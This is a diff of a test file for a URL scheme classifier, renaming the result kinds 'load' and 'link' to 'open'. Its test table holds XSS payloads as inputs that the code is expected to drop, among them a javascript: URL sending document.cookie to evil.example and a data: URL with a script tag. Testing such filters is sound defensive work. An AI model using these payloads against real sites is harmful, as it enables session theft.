@@ -62,14 +62,14 @@ it('reads only the start of a URL, however long it is', () => {
 });
 
 it.each([
-  ['https://app.vantrope.example/receipt/1', { kind: 'load', url: 'https://app.vantrope.example/receipt/1' }],
+  ['https://app.vantrope.example/receipt/1', { kind: 'open', url: 'https://app.vantrope.example/receipt/1' }],
   ['about:blank', { kind: 'drop', scheme: 'about' }],
   ['About:srcdoc', { kind: 'drop', scheme: 'about' }],
   ['javascript:fetch("https://evil.example/?c="+document.cookie)', { kind: 'drop', scheme: 'javascript' }],
   [' JAVASCRIPT:alert(1)', { kind: 'drop', scheme: 'javascript' }],
   ['data:text/html,<script>alert(document.domain)</script>', { kind: 'drop', scheme: 'data' }],
-  ['tel:+2348031234567', { kind: 'link', url: 'tel:+2348031234567' }],
-  ['blob:https://app.vantrope.example/5d2e', { kind: 'link', url: 'blob:https://app.vantrope.example/5d2e' }],
+  ['tel:+2348031234567', { kind: 'open', url: 'tel:+2348031234567' }],
+  ['blob:https://app.vantrope.example/5d2e', { kind: 'open', url: 'blob:https://app.vantrope.example/5d2e' }],
   ['not a url', { kind: 'drop', scheme: null }],
   [null, { kind: 'drop', scheme: null }],
   [undefined, { kind: 'drop', scheme: null }],
